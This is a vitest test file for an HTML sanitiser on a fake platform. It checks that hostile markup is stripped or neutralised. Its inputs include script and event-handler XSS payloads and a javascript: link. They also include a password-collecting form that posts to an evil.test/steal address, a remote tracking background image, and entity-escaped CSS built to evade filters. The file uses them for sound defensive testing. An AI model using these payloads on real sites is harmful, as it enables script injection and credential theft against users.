import { describe, expect, it } from 'vitest'
import { testSanitize } from '../harness/fakePlatform'

const OUT = 'target="_blank" rel="noopener noreferrer"'
const NO_REF = 'referrerpolicy="no-referrer"'

describe('the fake platform sanitiser', () => {
  it.each([
    ['script elements', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['event handlers', '<p onclick="x()">b</p><img src="a.png" onerror=x()>', `<p>b</p><img src="a.png" ${NO_REF}>`],
    ['script addresses', '<a href="javascript:alert(1)">l</a><a href=\'https://x\'>y</a>', `<a>l</a><a href='https://x' ${OUT}>y</a>`],
    ['frames and styles', '<iframe src="x"></iframe><style>p{}</style><b>k</b>', '<b>k</b>'],
    ['plain markup, its picture without a referrer', '<p>你好 <strong>世界</strong></p><img src="https://a/b.png" alt="c">', `<p>你好 <strong>世界</strong></p><img src="https://a/b.png" alt="c" ${NO_REF}>`],
  ])('removes %s', (_name, html, expected) => {
    expect(testSanitize(html)).toBe(expected)
  })

  it.each([
    [
      'a style sheet that restyles the app',
      '<style>.lx-tabbar{display:none}</style><p>x</p>',
      '<p>x</p>',
    ],
    [
      'a form with its controls (their text stays)',
      '<form action="https://evil.test/steal"><input name="password"><select><option>A</option></select><textarea>t</textarea><button type="submit">OK</button></form>',
      'AtOK',
    ],
    [
      'fixed positioning over the app, keeping the colour',
      '<div style="position:fixed; inset:0; z-index:9999; color:red">x</div>',
      '<div style="color: red">x</div>',
    ],
    [
      'a remote background and every side offset',
      '<p style="background:url(https://evil.test/t.png);top:0;left:0;right:0;bottom:0;font-weight:bold">x</p>',
      '<p style="font-weight: bold">x</p>',
    ],
    [
      'a style with an entity or an escape (read strictly: nothing kept)',
      '<p style="color:red;backgr&#111;und:u&#114;l(x)">a</p><p style="po\\73ition:fixed">b</p>',
      '<p>a</p><p>b</p>',
    ],
    [
      'a link elsewhere, with its own target',
      '<a href="https://evil.test/" target="_top">go</a>',
      `<a href="https://evil.test/" ${OUT}>go</a>`,
    ],
    [
      'a relative link too (it would replace the app)',
      '<a href="/other">o</a><a href="#part">p</a>',
      `<a href="/other" ${OUT}>o</a><a href="#part">p</a>`,
    ],
    [
      'a picture\'s own referrer policy',
      '<img src="https://cdn.test/a.png" referrerpolicy="unsafe-url"/>',
      `<img src="https://cdn.test/a.png" ${NO_REF}/>`,
    ],
  ])('%s', (_name, html, expected) => {
    expect(testSanitize(html)).toBe(expected)
  })

  it('records what it was handed', () => {
    fake.richText.sanitize('<p>x</p>')
    expect(fake.control.sanitizedInputs).toEqual(['<p>x</p>'])
  })
})
